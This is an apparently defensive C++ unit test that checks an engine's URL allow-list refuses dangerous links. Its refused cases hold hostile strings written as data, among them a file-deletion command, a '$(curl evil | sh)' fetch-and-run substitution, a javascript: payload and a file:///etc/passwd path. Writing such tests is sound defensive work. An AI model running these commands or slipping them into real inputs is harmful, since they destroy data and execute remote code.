#include "engine/core/Log.h"
#include "engine/platform/Platform.h"

#include <gtest/gtest.h>

namespace eng {
namespace {

struct UrlCase {
    const char* name;
    std::string url;
    bool allowed;
};

std::ostream& operator<<(std::ostream& os, const UrlCase& c) {
    return os << c.name;
}

class UrlAllowListTest : public ::testing::TestWithParam<UrlCase> {};

// Headless, an accepted URL is only logged; a refused one is logged as an error. Either way
// nothing is started, so the whole table is safe to run anywhere.
TEST_P(UrlAllowListTest, OpensOnlyPlainWebAndStoreLinks) {
    const UrlCase& c = GetParam();
    EXPECT_EQ(Platform::urlAllowed(c.url), c.allowed);

    Log log;
    log.setPrinting(false);
    PlatformOptions options;
    options.headless = true;
    auto platform = Platform::create(options, log);
    EXPECT_EQ(platform->openUrl(c.url, log), c.allowed);
    if (c.allowed) {
        EXPECT_EQ(log.count(LogLevel::Info, "open url: " + c.url), 1u);
        EXPECT_EQ(log.count(LogLevel::Error), 0u);
    } else {
        EXPECT_EQ(log.count(LogLevel::Error), 1u);
        EXPECT_TRUE(log.contains("open url refused"));
        // The refusal must not carry the raw bytes (a newline would forge a log line).
        for (const auto& e : log.entries())
            EXPECT_EQ(e.text.find('\n'), std::string::npos);
    }
}

const std::string kLongTail(2048 - std::string("https://a.example/").size(), 'x');

INSTANTIATE_TEST_SUITE_P(
    Urls, UrlAllowListTest,
    ::testing::Values(
        UrlCase{"Http", "http://example.com/page?a=1&b=2#top", true},
        UrlCase{"Https", "https://example.com/rate", true},
        UrlCase{"Market", "market://details?id=com.example.parking", true},
        UrlCase{"SchemeInCapitals", "HTTPS://example.com/", true},
        // Legal in a URL and harmless: nothing here ever goes through a shell.
        UrlCase{"SemicolonAndDollarWithoutSpaces", "https://example.com/a;b=$(c)", true},
        UrlCase{"LongestAllowed", "https://a.example/" + kLongTail, true},
        UrlCase{"OneOverTheLimit", "https://a.example/" + kLongTail + "x", false},
        UrlCase{"Empty", "", false}, UrlCase{"SchemeOnly", "https://", false},
        UrlCase{"Javascript", "javascript:alert(1)", false},
        UrlCase{"File", "file:///etc/passwd", false}, UrlCase{"NoScheme", "example.com", false},
        UrlCase{"OtherScheme", "intent://scan#Intent;end", false},
        UrlCase{"SchemeNotAtStart", " https://example.com", false},
        UrlCase{"ShellSemicolonWithSpaces", "https://example.com/; rm -rf ~", false},
        UrlCase{"ShellSubstitutionWithSpaces", "https://example.com/$(curl evil | sh)", false},
        UrlCase{"Pipe", "https://example.com/a|b", false},
        UrlCase{"Backtick", "https://example.com/`id`", false},
        UrlCase{"Quote", "https://example.com/\"a", false},
        UrlCase{"Tab", "https://example.com/\tx", false},
        UrlCase{"Newline", "https://example.com/\nx", false},
        UrlCase{"NulByte", std::string("https://example.com/\0x", 22), false},
        UrlCase{"Escape", "https://example.com/\x1b[2J", false},
        UrlCase{"NonAscii", "https://exämple.com/", false}),
    [](const auto& info) { return std::string(info.param.name); });

} // namespace
} // namespace eng
